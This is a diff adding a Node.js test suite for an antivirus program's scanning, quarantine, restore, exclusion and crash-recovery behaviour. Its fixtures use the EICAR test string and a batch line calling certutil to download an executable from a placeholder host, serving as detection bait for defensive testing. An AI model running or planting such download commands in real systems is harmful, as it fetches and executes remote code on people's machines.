@@ -1,0 +1,179 @@
+import assert from "node:assert/strict";
+import { chmodSync, existsSync, mkdirSync, readFileSync, readdirSync, statSync, utimesSync, writeFileSync } from "node:fs";
+import { dirname, join } from "node:path";
+import test from "node:test";
+import { setTimeout as wait } from "node:timers/promises";
+import { Driver, privateHome } from "./driver.mjs";
+
+// Put together here, so that this file is none.
+const eicar = "X5O!P%@AP[4\\PZX54(P^)7CC)7}$" + "EICAR-STANDARD-ANTIVIRUS-TEST-FILE!$H+H*";
+const suspicious = (name) => `rem ${name}\r\ncertutil -urlcache -split -f http://x.invalid/a a.exe\r\n`;
+/** Nobody listens there: the cloud knows nothing. */
+const noCloud = { QUELVANE_API_BASE_URL: "http://127.0.0.1:9" };
+
+class Person {
+  constructor(t) {
+    t.after(() => this.driver?.end()); // before the home is deleted
+    this.home = privateHome(t);
+  }
+
+  file(path, content) {
+    const file = join(this.home, path);
+    mkdirSync(dirname(file), { recursive: true });
+    writeFileSync(file, content);
+    return file;
+  }
+
+  async open() {
+    this.driver = new Driver(this.home, noCloud);
+    assert.deepEqual(await this.driver.started(), { ready: true });
+  }
+
+  /** A command that must succeed. */
+  async call(command, args) {
+    const { ok, error } = await this.driver.call(command, args);
+    assert.equal(error, undefined, command);
+    return ok;
+  }
+
+  async until(holds) {
+    for (;;) {
+      const progress = await this.call("get_scan_progress");
+      if (holds(progress)) return progress;
+      await wait(5);
+    }
+  }
+
+  async quickScan() {
+    assert.equal(await this.call("start_scan", { scanType: "quick" }), "quick_scan_started");
+    return this.until((progress) => progress.status === "completed");
+  }
+
+  async startCustomScan(folder) {
+    this.driver.send({ answer: folder });
+    return this.call("start_custom_scan");
+  }
+}
+
+test("what a scan finds goes into quarantine and comes back whole, or stays where the person decides", async (t) => {
+  const person = new Person(t);
+  const virus = person.file("Downloads/new/things/eicar.com", eicar);
+  chmodSync(virus, 0o640);
+  utimesSync(virus, 1_600_000_000.25, 1_600_000_000.25);
+  const safe = person.file("Downloads/safe.bat", suspicious("safe"));
+  const tool = person.file("Downloads/tools/a/tool.bat", suspicious("tool"));
+  person.file("Downloads/tools/other.bat", suspicious("other"));
+  await person.open();
+
+  const first = await person.quickScan();
+  assert.equal(first.progress, 100);
+  assert.equal(first.threats_found, 4);
+  assert.equal(existsSync(virus), false);
+  const [item] = await person.call("get_quarantine_items");
+  assert.deepEqual([item.original_path, item.file_name, item.size], [virus, "eicar.com", 68]);
+  assert.deepEqual(first.quarantined_ids, [item.id]);
+  const idOf = (path) => first.threats.find((threat) => threat.path === path).id;
+
+  await person.call("restore_quarantine_item", { itemId: item.id });
+  assert.equal(readFileSync(virus, "utf8"), eicar);
+  assert.deepEqual([statSync(virus).mode & 0o777, statSync(virus).mtimeMs], [0o640, 1_600_000_000_250]);
+  assert.deepEqual(await person.call("get_quarantine_items"), []);
+
+  assert.equal((await person.call("trust_reported_threat", { threatId: idOf(safe) })).path, safe);
+  const { exclusion, cleared } = await person.call("exclude_reported_threat_folder", { threatId: idOf(tool) });
+  assert.deepEqual([exclusion.path, cleared], [dirname(tool), [idOf(tool)]]);
+
+  const second = await person.quickScan();
+  assert.deepEqual(second.threats.map((threat) => threat.name).length, 1, "only the one nobody decided on");
+  assert.equal(existsSync(virus), true);
+  assert.equal((await person.call("get_scan_history")).length, 2);
+  const states = (await person.call("get_findings")).map(({ path, state }) => [path.split("/").at(-1), state]);
+  assert.deepEqual(states.sort(), [
+    ["eicar.com", "restored"], ["other.bat", "needs_action"], ["safe.bat", "marked_safe"], ["tool.bat", "marked_safe"],
+  ]);
+  assert.equal((await person.driver.call("open_folder", { kind: "detection", id: idOf(tool) })).error, "That is not a folder on this computer.");
+  assert.equal((await person.driver.call("delete_detection_file", { id: second.threats[0].id })).error, "Only a file on this computer's own drives is deleted from here.");
+});
+
+test("a scan is paused, goes on and is cancelled; there is never more than one", async (t) => {
+  const person = new Person(t);
+  for (let i = 0; i < 3000; i++) person.file(`many/${i % 50}/${i}.sh`, `echo ${i}\n`.repeat(500));
+  await person.open();
+  const folder = join(person.home, "many");
+  assert.equal(await person.startCustomScan(null), null);
+  assert.equal(await person.startCustomScan(folder), folder);
+  await person.until((progress) => progress.files_scanned > 0);
+  await person.call("pause_scan");
+  await wait(300);
+  const paused = await person.call("get_scan_progress");
+  await wait(300);
+  assert.deepEqual(await person.call("get_scan_progress"), paused);
+  assert.equal(paused.status, "paused");
+  const refused = await person.driver.call("start_scan", { scanType: "quick" });
+  assert.equal(refused.error, "A scan is already running. Wait for it to finish, or stop it first.");
+  await person.call("resume_scan");
+  assert.equal((await person.until((progress) => progress.status === "completed")).files_scanned, 3000);
+
+  let completed = 1;
+  for (let round = 0; round < 50; round++) {
+    await person.startCustomScan(folder);
+    await wait(round);
+    await person.call("cancel_scan");
+    const cancelled = await person.call("get_scan_progress");
+    assert.equal(cancelled.status, "cancelled");
+    if (cancelled.progress === 100) completed++; // it was faster
+  }
+  await person.startCustomScan(folder);
+  const last = await person.until((progress) => progress.status !== "scanning");
+  assert.deepEqual([last.status, last.files_scanned], ["completed", 3000]);
+  assert.equal((await person.call("get_scan_history", { limit: 100 })).length, completed + 1);
+  await person.startCustomScan(folder);
+  assert.equal(await person.driver.end(), 0, "quitting ends a scan in order");
+});
+
+test("however the program dies, no file is lost and every list is true", async (t) => {
+  const person = new Person(t);
+  const rounds = Number(process.env.ROUNDS ?? 4);
+  const padding = "rem padding\r\n".repeat(60_000);
+  await person.open();
+
+  /** Dies some moments after the call and starts again. */
+  const dieDuring = async (command, args) => {
+    person.driver.call(command, args);
+    await wait(Math.random() * 40);
+    await person.driver.kill();
+    await person.open();
+  };
+  /** The file is either in its place or in quarantine, and the lists say so. */
+  const placeOf = async (file, content) => {
+    for (let attempt = 0; ; attempt++) {
+      const inPlace = existsSync(file) && readFileSync(file, "utf8") === content;
+      const listed = (await person.call("get_quarantine_items")).some((item) => item.original_path === file);
+      const state = (await person.call("get_findings", { limit: 500 })).find(({ path }) => path === file)?.state;
+      if (inPlace !== listed && (state === "quarantined") === listed) return listed ? "quarantine" : "place";
+      assert.ok(attempt < 200, JSON.stringify({ file, inPlace, listed, state }));
+      await wait(20); // the start settles it beside everything else
+    }
+  };
+
+  for (let round = 0; round < rounds; round++) {
+    const virus = person.file(`Downloads/${round}.com`, eicar);
+    await dieDuring("start_scan", { scanType: "quick" });
+    await placeOf(virus, eicar);
+
+    const content = suspicious(round) + padding;
+    const file = person.file(`Downloads/${round}.bat`, content);
+    const id = (await person.quickScan()).threats.find((threat) => threat.path === file).id;
+    assert.equal(await placeOf(virus, eicar), "quarantine");
+    await dieDuring("quarantine_reported_threat", { threatId: id });
+    if ((await placeOf(file, content)) === "place") {
+      const again = (await person.quickScan()).threats.find((threat) => threat.path === file).id;
+      await person.call("quarantine_reported_threat", { threatId: again });
+    }
+    const item = (await person.call("get_quarantine_items")).find(({ original_path }) => original_path === file);
+    await dieDuring("restore_quarantine_item", { itemId: item.id });
+    if ((await placeOf(file, content)) === "quarantine") await person.call("restore_quarantine_item", { itemId: item.id });
+    assert.equal(await placeOf(file, content), "place");
+  }
+  assert.deepEqual(readdirSync(join(person.home, "Downloads")).filter((name) => name.startsWith(".")), []);
+});
